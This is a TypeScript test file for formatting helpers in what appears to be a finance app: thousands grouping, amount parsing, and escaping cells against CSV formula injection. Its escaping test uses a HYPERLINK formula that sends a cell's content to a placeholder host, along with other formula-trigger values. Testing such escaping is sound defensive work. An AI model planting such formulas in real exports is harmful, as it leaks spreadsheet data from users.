/*
 * Table-driven tests of three formatting helpers: showing amounts, reading typed amounts, and
 * preparing texts for a CSV download.
 */
import assert from 'node:assert/strict';
import { test } from 'node:test';
import { groupThousands, readAmount, spreadsheetSafe } from './format.ts';

void test('amounts are grouped by thousands the way the app shows them', () => {
  // A fraction is cut, not rounded: 83333.9 gives 83.333. Null gives "-" and not "0", which a
  // plain Number(null) would lead to.
  const rows: [unknown, string][] = [
    [0, '0'],
    [999, '999'],
    [1000, '1.000'],
    [1500000, '1.500.000'],
    ['2500000', '2.500.000'],
    [-12345, '-12.345'],
    [83333.9, '83.333'],
    [null, '-'],
    ['abc', '-'],
  ];
  for (const [input, shown] of rows) assert.equal(groupThousands(input), shown, String(input));
});

void test('a typed amount is read with or without thousands dots, anything else is no amount', () => {
  // Empty input must be null, although Number('') is 0. Outer spaces are trimmed first, so " 2.000
  // " reads as 2000.
  const rows: [string, number | null][] = [
    ['1500000', 1500000],
    ['1.500.000', 1500000],
    [' 2.000 ', 2000],
    ['', null],
    ['1,5', null],
    ['-100', null],
    ['12a', null],
    // dots anywhere but between every three digits make another number of what was meant
    ['1.5', null],
    ['1.0.0', null],
    ['1..000', null],
    ['.500', null],
    ['1.000.', null],
    ['12.34', null],
  ];
  for (const [input, value] of rows) assert.equal(readAmount(input), value, input);
});

void test('a CSV download keeps a text that starts like a formula as text, nested ones too', () => {
  // Only the type and the first character decide: the number -5000 stays as it is while the text
  // "-" gets a quote, and "2026-11" is untouched because its dash is not in front.
  const rows = [
    {
      id: 7,
      nama: 'Budi',
      notes: '=HYPERLINK("http://contoh.example/?"&A1;"klik")',
      no_hp: '+6281234',
      alamat: '-',
      email: '@budi',
      tab: '\tx',
      cr: '\r=1',
      jumlah: -5000,
      aktif: true,
      kosong: null,
      dokumen: [{ id: 1, doc_link: '=1+1' }],
      saldo: { tabungan: { bulan: '2026-11', jumlah: 10 } },
    },
  ];
  assert.deepEqual(spreadsheetSafe(rows), [
    {
      id: 7,
      nama: 'Budi',
      notes: '\'=HYPERLINK("http://contoh.example/?"&A1;"klik")',
      no_hp: "'+6281234",
      alamat: "'-",
      email: "'@budi",
      tab: "'\tx",
      cr: "'\r=1",
      jumlah: -5000,
      aktif: true,
      kosong: null,
      dokumen: [{ id: 1, doc_link: "'=1+1" }],
      saldo: { tabungan: { bulan: '2026-11', jumlah: 10 } },
    },
  ]);
});
